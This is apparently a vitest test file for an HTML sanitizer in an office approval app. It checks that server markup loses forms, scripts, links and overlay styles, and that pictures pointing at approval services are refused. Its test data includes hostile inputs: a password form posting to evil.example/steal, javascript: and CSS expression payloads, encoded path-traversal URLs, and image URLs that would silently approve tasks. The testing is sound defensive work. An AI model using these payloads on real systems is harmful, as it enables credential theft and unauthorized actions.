// @vitest-environment node
import createDOMPurify from 'dompurify';
import { JSDOM } from 'jsdom';
import { describe, expect, it } from 'vitest';
import { CAPS, capAttribute, cleanStyle, createSanitizer, plainPictureUrl } from '../../../src/ui/sanitize';

/**
 * The tests run in the node environment, which has no DOM of its own, so this jsdom window
 * supplies both the DOM that DOMPurify works on and the parser used to read results back.
 */
const window = new JSDOM('').window;
/**
 * The port and the path both matter in the cases below. A picture address without port 8080
 * belongs to another origin, and a relative path resolves beneath /services/ while one with a
 * leading slash resolves from the root.
 */
const OFFICE = 'http://oa.example.edu:8080/services/';
/**
 * The cast only quiets the type checker, as the jsdom window type differs from the one DOMPurify
 * declares.
 */
const sanitize = createSanitizer(createDOMPurify(window as never), OFFICE);

/** The sanitised markup, parsed again, for questions about what is left. */
function left(html: string): Document {
  // The body wrapper makes the parser put all remaining content in the body, even a leading style
  // or script element that it would otherwise move to the head. Reading a tree instead of the
  // string keeps the checks independent of how the markup is spelled.
  return new window.DOMParser().parseFromString(`<body>${sanitize(html)}</body>`, 'text/html');
}

describe('formatted server text', () => {
  it('keeps text and table formatting', () => {
    const html =
      '<p style="color: #c00; font-weight: bold">事由</p><table border="1"><tbody><tr><td colspan="2" align="center"><b>一</b><i>二</i><u>三</u></td></tr></tbody></table><ul><li>项</li></ul><font color="red" size="3">红</font><br>';
    const doc = left(html);
    // Allowed declarations come back joined by a semicolon and a blank, with no semicolon at the
    // end.
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('color: #c00; font-weight: bold');
    expect(doc.querySelector('td')?.getAttribute('colspan')).toBe('2');
    // The input holds exactly one of each of the seven named elements, so losing one of them
    // lowers the count.
    expect(doc.querySelectorAll('b, i, u, li, font, br, table').length).toBe(7);
    expect(doc.body.textContent).toBe('事由一二三项红');
  });

  // Text directly inside dropped elements such as button and label moves up into the page, but
  // select and textarea vanish with their contents: the first row has neither the option's x nor
  // the t in its expected text. Script and style contents vanish likewise.
  it.each([
    [
      'a password form',
      '<form action="http://evil.example/steal" method="post">密码<input type="password" name="p"><button>确定</button><select><option>x</option></select><textarea>t</textarea></form>',
      '密码确定',
    ],
    [
      'controls outside a form',
      '<input value="x"><button formaction="http://evil.example/">提交</button><label>标签</label>',
      '提交标签',
    ],
    [
      'frames and objects',
      '<iframe src="http://evil.example/"></iframe><object data="x"></object><embed src="x">文',
      '文',
    ],
    ['scripts and style sheets', '<script>alert(1)</script><style>body{display:none}</style>文', '文'],
    ['headings that would break the page outline', '<h1>大</h1>', '大'],
  ])('drops %s and keeps their text', (_name, html, text) => {
    const doc = left(html);
    // The same selector serves all rows, so each row also proves that no other unwanted element
    // was left.
    expect(
      doc.querySelector(
        'form, input, button, select, option, textarea, label, iframe, object, embed, script, style, h1',
      ),
    ).toBeNull();
    expect(doc.body.textContent).toBe(text);
  });

  // The kind of target makes no difference: an outside address, a route of the app and a script
  // address all lose their link. An area element holds no text, so nothing remains of it.
  it('shows links as their text', () => {
    const doc = left(
      '<a href="http://evil.example/">离开</a><a href="#/login/">登录</a><a href="javascript:alert(1)">脚本</a><area href="x">',
    );
    // The bare attribute selector also catches an href left behind on some other element.
    expect(doc.querySelector('a, area, [href]')).toBeNull();
    expect(doc.body.textContent).toBe('离开登录脚本');
  });

  it('keeps no layer over the screen: positioning and layout styles go, formatting stays', () => {
    const doc = left(
      '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background-color: white; color: green">已审批完成</div>' +
        '<span style="margin-top: -400px; transform: translateY(-300px); display: block; float: left">上移</span>' +
        '<p class="popup modal-in" id="app" name="x" data-view="mainView" aria-hidden="true" tabindex="0" role="dialog" onclick="alert(1)">类</p>',
    );
    // Of the eight declarations only the two colours survive, in their original order.
    expect(doc.querySelector('div')?.getAttribute('style')).toBe('background-color: white; color: green');
    // When no declaration survives, the attribute itself goes instead of staying behind empty.
    expect(doc.querySelector('span')?.hasAttribute('style')).toBe(false);
    // A count of zero covers all eight attributes at once, among them the class and id through
    // which page styles or scripts could take hold of the element.
    expect(doc.querySelector('p')?.attributes.length).toBe(0);
  });

  it('keeps pictures of the office server only, with their address made absolute', () => {
    const doc = left(
      '<img src="http://oa.example.edu:8080/files/a.png" alt="甲"><img src="/files/b.png"><img src="http://evil.example/c.png" alt="乙"><img src="//evil.example/d.png"><img src="http://oa.example.edu/e.png"><img src="data:image/png;base64,AAAA"><img alt="无"><img src="http://oa.example.edu:8080/f.png" srcset="http://evil.example/g.png 2x">',
    );
    // Eight pictures go in and three come out. The one on the same host without the port is
    // refused, the one without a source disappears together with its alt text, and a kept picture
    // that had no alt text gets an empty one.
    expect(
      [...doc.querySelectorAll('img')].map((img) => [img.getAttribute('src'), img.getAttribute('alt')]),
    ).toEqual([
      ['http://oa.example.edu:8080/files/a.png', '甲'],
      ['http://oa.example.edu:8080/files/b.png', ''],
      ['http://oa.example.edu:8080/f.png', ''],
    ]);
    // A browser may load an address from srcset in place of src, so checking src alone would not
    // settle which host is asked. The picture stays and loses only this attribute.
    expect(doc.querySelector('[srcset]')).toBeNull();
  });

  // Each declaration is judged by itself, so one refused value does not take the plain colour with
  // it. The semicolon inside the quoted font name must not let a position declaration through,
  // wherever the text is cut.
  it('never lets a picture or background of another host in through a style', () => {
    const doc = left(
      '<p style="background-color: red; background-image: url(http://evil.example/x.png); color: expression(alert(1)); font-family: \'a;position:fixed\'">x</p>',
    );
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('background-color: red');
  });
});

describe('cleanStyle', () => {
  // Property names are lower-cased while values keep their case, and the important mark is cut
  // off. A value with var() or a backslash is refused whole, since its written text does not show
  // what the browser will make of it.
  it.each([
    ['color: red; position: absolute', 'color: red'],
    ['COLOR: Red !important', 'color: Red'],
    ['color: rgb(1, 2, 3); border: 1px solid #000', 'color: rgb(1, 2, 3); border: 1px solid #000'],
    ['color: var(--f7-theme-color)', ''],
    ['color: red\\;position:fixed', ''],
    ['text-align: center; vertical-align: top', 'text-align: center; vertical-align: top'],
    ['no colon here', ''],
  ])('%s', (style, kept) => {
    // The result is a string in every case; an empty one means that nothing was kept.
    expect(cleanStyle(style)).toBe(kept);
  });
});

describe('pictures in server markup', () => {
  // The picture check takes a parsed URL as its base, whereas createSanitizer above is given the
  // address as text.
  const office = new URL(OFFICE);
  // Expected addresses are in the form URL parsing gives: scheme and host in lower case, the path
  // in its own case, so /Up/A.JPG keeps its capitals.
  const at = (path: string) => `http://oa.example.edu:8080${path}`;
  // The file ending alone decides nothing: a path is refused when one of its segments names a
  // service or the BPM_Data folder, even if it ends in .png. Dots, slashes and letters may be
  // percent-encoded, once or twice, so the address as typed is not enough to judge by. Plain dot
  // segments are resolved first, which is why /files/../a.png is kept as /a.png. Characters that
  // are already encoded are not encoded again.
  it.each([
    // Plain picture files of the office server, made absolute.
    ['/files/a.png', at('/files/a.png')],
    ['files/a.png', at('/services/files/a.png')],
    ['HTTP://OA.EXAMPLE.EDU:8080/Up/A.JPG', at('/Up/A.JPG')],
    ['/a.jpeg', at('/a.jpeg')],
    ['/a.gif', at('/a.gif')],
    ['/a.WebP', at('/a.WebP')],
    ['/files/图 片.png', at('/files/%E5%9B%BE%20%E7%89%87.png')],
    ['/files/%E5%9B%BE.png', at('/files/%E5%9B%BE.png')],
    ['/files/../a.png', at('/a.png')],
    // Services, with and without a query, however the path is spelled.
    [
      '/WebServiceFlowData.asmx/batchApprovePass?strMessageIds=1,2&strYj=1&strZxzId=g&strZxzPositionId=p',
      undefined,
    ],
    ['/WebServiceFlowData.asmx/batchApprovePass', undefined],
    ['/WebServiceMailData.asmx/SavaResolved?strGuid=1&strContent=%E7%AD%BE%E6%94%B6', undefined],
    ['/WebServiceFlowData.asmx/a.png', undefined],
    ['/WEBSERVICEMAILDATA.ASMX/SavaResolved.png', undefined],
    ['/ashx/UploadAttach.ashx/a.png', undefined],
    ['/Default.aspx/a.png', undefined],
    ['/BPM_Data/QJSQ.png', undefined],
    ['/bpm_data./x.png', undefined],
    ['/files/%2e%2e/WebServiceFlowData.asmx/a.png', undefined],
    ['/files/..%2fWebServiceFlowData.asmx/a.png', undefined],
    ['/files/a%2f..%2f..%2fb.png', undefined],
    ['/WebServiceFlowData%2Easmx/a.png', undefined],
    ['/WebServiceFlowData%252Easmx/a.png', undefined],
    ['/files\\..\\WebServiceFlowData.asmx\\a.png', undefined],
    ['/files/a%5c..%5cb.png', undefined],
    ['/BPM%5FData/a.png', undefined],
    // Queries and fragments, even empty ones.
    ['/files/a.png?x=1', undefined],
    ['/files/a.png?', undefined],
    ['/files/a.png#top', undefined],
    ['/files/a.png#', undefined],
    // Not a picture file name, or one the server cannot read plainly.
    ['/files/a.svg', undefined],
    ['/files/a.png.html', undefined],
    ['/files/a', undefined],
    ['', undefined],
    ['/files/50%.png', undefined],
    ['/files/a%00.png', undefined],
    // Other places.
    ['http://evil.example/a.png', undefined],
    ['//evil.example/a.png', undefined],
    ['https://oa.example.edu:8080/a.png', undefined],
    ['http://oa.example.edu/a.png', undefined],
    ['http://user:pw@oa.example.edu:8080/a.png', undefined],
    ['data:image/png;base64,AAAA', undefined],
    ['javascript:alert(1)//a.png', undefined],
    ['blob:http://oa.example.edu:8080/a.png', undefined],
  ])('%s', (src, kept) => {
    // Refusal is undefined and never an empty string. An empty source would resolve to the base
    // address itself, which names no picture file, so it is refused too.
    expect(plainPictureUrl(src, office)).toBe(kept);
  });

  // A browser requests a picture as soon as it is rendered, so an address that approves a task or
  // signs for a mail would take effect without a click.
  it('drops every picture aimed at a service and shows a kept one lazily, without referrer, inside its text', () => {
    const doc = left(
      '请假<img src="/WebServiceFlowData.asmx/batchApprovePass?strMessageIds=7,8&strYj=1&strZxzId=g&strZxzPositionId=p" alt="批">' +
        '<img src="/WebServiceMailData.asmx/SavaResolved?strGuid=9&strContent=签收">' +
        '<img src="/files/1/photo.png" width="5000" height="9000" style="border: 900px solid red">',
    );
    const pictures = [...doc.querySelectorAll('img')];
    // Comparing the whole list shows that the two refused elements are gone, not merely emptied of
    // their source.
    expect(pictures.map((img) => img.getAttribute('src'))).toEqual([at('/files/1/photo.png')]);
    const [img] = pictures;
    // With this policy the browser does not tell the server which page asked for the picture.
    expect(img.getAttribute('referrerpolicy')).toBe('no-referrer');
    expect(img.getAttribute('loading')).toBe('lazy');
    // The border is capped first and the size limits come after it. They are needed because
    // capAttribute lets numeric width and height through on pictures. The height limit is read
    // from CAPS, so changing that cap does not break this test.
    expect(img.getAttribute('style')).toBe(
      `border: 3px solid red; max-width: 100%; height: auto; max-height: ${CAPS.pictureHeightPx}px; object-fit: contain`,
    );
    expect(doc.body.textContent).toBe('请假');
  });
});

describe('sizes in server markup', () => {
  // Absolute units are turned into pixels before the limit applies: 2pt is 2 × 96 / 72 = 2.67px,
  // which stays under the border cap of 3px, but as a font size is raised to 10px. 30pt is 40px
  // and falls to 32px. In borders an em counts as 32px, so 0.05em gives 1.6px. Relative font sizes
  // cannot be worked out without the parent element, so they are wrapped in clamp() for the
  // browser to settle.
  it.each([
    ['border: 5000px solid red', 'border: 3px solid red'],
    ['border-width: 1px 9px 2pt 40em', 'border-width: 1px 3px 2.67px 3px'],
    [
      'border-top: thick double #000; border-left: 0.05em solid',
      'border-top: 3px double #000; border-left: 1.6px solid',
    ],
    ['border-bottom: 2in dotted rgb(1, 2, 3)', 'border-bottom: 3px dotted rgb(1, 2, 3)'],
    [
      'font-size: 14px; font-size: 900px; font-size: 2pt; font-size: 30pt',
      'font-size: 14px; font-size: 32px; font-size: 10px; font-size: 32px',
    ],
    [
      'font-size: 2em; font-size: 500%; font-size: larger',
      'font-size: clamp(10px, 2em, 32px); font-size: clamp(10px, 500%, 32px); font-size: clamp(10px, 1.2em, 32px)',
    ],
    [
      'font-size: xxx-large; font-size: xx-small; font-size: 12; font-size: huge',
      'font-size: 32px; font-size: 10px',
    ],
    ['vertical-align: 5000px; vertical-align: -90em', ''],
    ['vertical-align: super', 'vertical-align: super'],
    ['text-decoration: underline 400px red', 'text-decoration: underline red'],
    [
      'padding: 3000px; margin: 2000px; width: 9000px; height: 9000px; min-height: 9000px; line-height: 900px',
      '',
    ],
  ])('style %s', (style, kept) => {
    // Some sizes are dropped instead of capped: lengths for vertical-align, and all of padding,
    // margin, width, height and line-height. A decoration loses only its thickness and keeps line
    // and colour.
    expect(cleanStyle(style)).toBe(kept);
  });

  // A string replaces the value and undefined removes the attribute. Percentages stop at 100%,
  // while a large pixel width is removed outside pictures. Signed font sizes come back as plain
  // numbers between 1 and 6, so +9 becomes 6 and -5 becomes 1. An empty border value stays empty.
  it.each([
    ['table', 'width', '5000', undefined],
    ['table', 'width', '150%', '100%'],
    ['td', 'width', '30%', '30%'],
    ['hr', 'width', '2000px', undefined],
    ['img', 'width', '5000', '5000'],
    ['td', 'height', '9000', undefined],
    ['tr', 'height', '9000', undefined],
    ['img', 'height', '9000', '9000'],
    ['img', 'height', '9000em', undefined],
    ['table', 'border', '5000', '3'],
    ['table', 'border', '', ''],
    ['img', 'border', 'x', undefined],
    ['table', 'cellpadding', '500', '8'],
    ['table', 'cellspacing', '500', '4'],
    ['table', 'cellspacing', '2', '2'],
    ['hr', 'size', '5000', '3'],
    ['font', 'size', '7', '6'],
    ['font', 'size', '+9', '6'],
    ['font', 'size', '-5', '1'],
    ['font', 'size', '4', '4'],
    ['font', 'size', '50px', undefined],
    ['td', 'colspan', '2', '2'],
  ])('<%s %s="%s">', (tag, name, value, kept) => {
    expect(capAttribute(tag, name, value)).toBe(kept);
  });

  // The tables above call the two capping functions directly; this case shows that the sanitizer
  // really applies both, to attributes and to styles.
  it('applies the caps to what it renders', () => {
    const doc = left(
      '<table width="9000" height="9000" border="900" cellpadding="900" cellspacing="900"><tr><td width="9000" height="9000" style="border: 900px solid; font-size: 900px">格</td></tr></table><font size="7">大</font><hr size="900">',
    );
    // An element that is missing gives an empty object, so the comparison fails with a readable
    // difference instead of an exception. Any extra attribute fails it as well.
    const attrs = (sel: string) =>
      Object.fromEntries([...(doc.querySelector(sel)?.attributes ?? [])].map((a) => [a.name, a.value]));
    expect(attrs('table')).toEqual({ border: '3', cellpadding: '8', cellspacing: '4' });
    expect(attrs('td')).toEqual({ style: 'border: 3px solid; font-size: 32px' });
    expect(attrs('font')).toEqual({ size: '6' });
    expect(attrs('hr')).toEqual({ size: '3' });
  });
});
